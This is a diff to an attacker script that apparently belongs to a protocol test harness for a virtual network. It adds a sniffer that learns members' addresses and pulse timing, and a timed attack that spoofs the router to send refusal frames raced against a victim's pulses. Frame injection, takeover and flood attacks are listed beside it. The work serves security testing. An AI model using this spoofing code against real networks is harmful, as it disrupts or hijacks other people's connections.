@@ -6,13 +6,13 @@ knows comes from what it saw: the group identifier, the router's address,
 each member's public address, MAC and virtual address.
 
 Usage (run inside the attacker's namespace, except `count`):
-  attacker.py recon STATE SECONDS [MAC]       learn the network from the wire
+  attacker.py watch STATE SECONDS             learn the network from the wire, into STATE
   attacker.py inject STATE VICTIM_MAC COUNT PORT   keyless frames, spoofed from the router
   attacker.py redirect STATE VICTIM_MAC PEER_MAC SECONDS   forged path answers from our address
   attacker.py takeover STATE VICTIM_MAC PEER_MAC SECONDS   pulses claiming PEER's virtual address
   attacker.py flood STATE TARGET MACS SECONDS      pulses with many MACs "from" TARGET
   attacker.py answer STATE VICTIM_MAC              ReplyPulse from us and from the router's test port
-  attacker.py stop STATE VICTIM_MAC                PulseRefused spoofed from the router
+  attacker.py stop STATE VICTIM_MAC quiet|raced    PulseRefused spoofed from the router
   attacker.py count ADDRESS PORT SECONDS           (victim side) datagrams that arrive there
 Each word prints one result line that the test reads. Every loop is bounded
 and every datagram goes to an address learned inside the test's namespaces.
@@ -171,15 +171,16 @@ def sniffed_udp(sock, until):
                packet[ihl + 8:])
 
 
+RAW = []
+
+
 def spoof(source, destination, datagram):
     """Sends one UDP datagram with the source address we choose."""
     src, sport = split_address(source)
     dst, dport = split_address(destination)
-    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
-    try:
-        raw.sendto(ipv4_udp(src, dst, sport, dport, datagram), (dst, 0))
-    finally:
-        raw.close()
+    if not RAW:
+        RAW.append(socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW))
+    RAW[0].sendto(ipv4_udp(src, dst, sport, dport, datagram), (dst, 0))
 
 
 class OwnSocket:
@@ -215,40 +216,56 @@ def load(path):
 # ---------------------------------------------------------------------------
 # The words.
 
-def recon(state_path, seconds, awaited=""):
-    """Watches the wire until it has seen pulses of two members: the router
-    is where pulses go; a pulse's record names the member's MAC, virtual
-    address and group identifier, its source the member's public address.
-    With AWAITED (a MAC), it updates the state file once that member pulses
-    again (after a restart, from a new port)."""
-    state = {"group": None, "router": None, "members": {}}
-    if awaited:
-        state = load(state_path)
+def save(state, path):
+    with open(path + ".new", "w") as f:
+        json.dump(state, f, indent=1)
+    os.replace(path + ".new", path)
+
+
+def watch(state_path, seconds):
+    """Watches the wire for SECONDS and keeps STATE up to date: the router is
+    where pulses go; a pulse's record names the member's MAC, virtual address
+    and group identifier, its source the member's public address; the time
+    of each member's last pulse is kept too. Prints what it learned."""
+    state = {"group": None, "router": None, "router_test": None, "members": {}}
     sock = sniffer()
     print("watching", flush=True)
-    end = time.monotonic() + seconds
-    done = False
-    for src, dst, datagram in sniffed_udp(sock, end):
+    for src, dst, datagram in sniffed_udp(sock, time.monotonic() + seconds):
         msg = parse_envelope(datagram)
         if msg and msg[0] == NAT_TEST_PULSE and b"@" in msg[2]:
             state["router_test"] = dst  # a node's NAT-test pulse names its own key
-        if msg is None or msg[0] != ROUTER_PULSE:
+        record = parse_record(msg[2]) if msg and msg[0] == ROUTER_PULSE else None
+        if not record or not record["mac"]:
             continue
-        record = parse_record(msg[2])
-        if record and record["mac"]:
-            state["router"] = dst
-            state["group"] = record["group"]
-            state["members"][record["mac"]] = {"public": src, "ip": record["ip"], "mask": record["mask"]}
-            done = record["mac"] == awaited if awaited else len(state["members"]) >= 2
-        if done:
-            break
-    with open(state_path, "w") as f:
-        json.dump(state, f, indent=1)
-    print(f"recon: group identifier {state['group']}, router {state['router']}, "
-          f"{len(state['members'])} members")
-    for mac, member in state["members"].items():
-        print(f"recon: member {mac} virtual {member['ip']}/{member['mask']} public {member['public']}")
-    return 0 if done else 1
+        state["router"] = dst
+        state["group"] = record["group"]
+        member = {"public": src, "ip": record["ip"], "mask": record["mask"]}
+        if state["members"].get(record["mac"], {}).get("public") != src:
+            print(f"member {record['mac']} virtual {record['ip']}/{record['mask']} public {src}, "
+                  f"group identifier {record['group']}, router {dst}", flush=True)
+        state["members"][record["mac"]] = dict(member, pulsed=time.time())
+        save(state, state_path)
+    return 0
+
+
+def pulsed(state_path, mac):
+    """When the watcher last saw MAC pulse (wall seconds), or 0."""
+    try:
+        return load(state_path)["members"][mac].get("pulsed", 0)
+    except (OSError, ValueError, KeyError):
+        return 0
+
+
+def next_pulse(state_path, mac, limit):
+    """Waits (bounded) for MAC's next pulse; its time, or None."""
+    last = pulsed(state_path, mac)
+    end = time.monotonic() + limit
+    while time.monotonic() < end:
+        now = pulsed(state_path, mac)
+        if now != last:
+            return now
+        time.sleep(0.02)
+    return None
 
 
 def inject(state_path, victim_mac, count, port):
@@ -372,19 +389,41 @@ def answer(state_path, victim_mac):
     return 0
 
 
-def stop(state_path, victim_mac):
-    """PulseRefused with the router's source address, at a moment of our choosing."""
+# A node takes a refusal only within this long after its own pulse to that
+# router; its pulses are 20 to 39 s apart.
+REFUSAL_WINDOW = 5
+QUIET_AFTER_PULSE = REFUSAL_WINDOW + 2
+PULSE_GAP_MIN = 20
+
+
+def stop(state_path, victim_mac, moment):
+    """PulseRefused with the router's source address. MOMENT "quiet": when
+    the victim has not pulsed for a while (an off-path attacker's odds);
+    "raced": right after the victim's pulse, which the attacker watched."""
     s = load(state_path)
     victim = s["members"][victim_mac]
+    if moment == "raced":
+        if next_pulse(state_path, victim_mac, 45) is None:
+            print("stop: no pulse of the victim seen within 45 s")
+            return 1
+    else:
+        age = time.time() - pulsed(state_path, victim_mac)
+        if age >= PULSE_GAP_MIN - 2:
+            next_pulse(state_path, victim_mac, PULSE_GAP_MIN + 1)
+            age = time.time() - pulsed(state_path, victim_mac)
+        time.sleep(max(0.0, QUIET_AFTER_PULSE - age))
+    age = time.time() - pulsed(state_path, victim_mac)
     for _ in range(3):
         spoof(s["router"], victim["public"], envelope(PULSE_REFUSED, 0, b"group refused"))
-        time.sleep(0.1)
-    print(f"stop: sent 3 PulseRefused to {victim['public']} as {s['router']}")
+        time.sleep(0.05)
+    print(f"stop: sent 3 PulseRefused to {victim['public']} as {s['router']}, "
+          f"{age:.1f} s after the victim's last pulse")
     return 0
 
 
 def count(address, port, seconds):
-    """Victim side: prints how many datagrams reached ADDRESS:PORT."""
+    """Victim side: prints how many datagrams reached ADDRESS:PORT, until
+    SECONDS have passed or one that says "end" arrived."""
     sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
     sock.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4 << 20)
     sock.bind((address, port))
@@ -394,32 +433,33 @@ def count(address, port, seconds):
     end = time.monotonic() + seconds
     while time.monotonic() < end:
         try:
-            sock.recv(65535)
-            got += 1
+            datagram = sock.recv(65535)
         except socket.timeout:
-            pass
+            continue
+        got += 1
+        if datagram == b"end":
+            break
     print(f"received {got}", flush=True)
     return 0
 
 
 def main(argv):
     words = {
-        "recon": (recon, [str, float]),
+        "watch": (watch, [str, float]),
         "inject": (inject, [str, str, int, int]),
         "redirect": (redirect, [str, str, str, float]),
         "takeover": (takeover, [str, str, str, float]),
         "flood": (flood, [str, str, int, float]),
         "answer": (answer, [str, str]),
-        "stop": (stop, [str, str]),
+        "stop": (stop, [str, str, str]),
         "count": (count, [str, int, float]),
     }
-    optional = 1 if len(argv) > 1 and argv[1] == "recon" else 0
-    if len(argv) < 2 or argv[1] not in words or not 0 <= len(argv) - 2 - len(words[argv[1]][1]) <= optional:
+    if len(argv) < 2 or argv[1] not in words or len(argv) - 2 != len(words[argv[1]][1]):
         print(__doc__, file=sys.stderr)
         return 2
     function, types = words[argv[1]]
     random.seed(os.getpid())
-    return function(*(t(a) for t, a in zip(types + [str], argv[2:])))
+    return function(*(t(a) for t, a in zip(types, argv[2:])))
 
 
 if __name__ == "__main__":
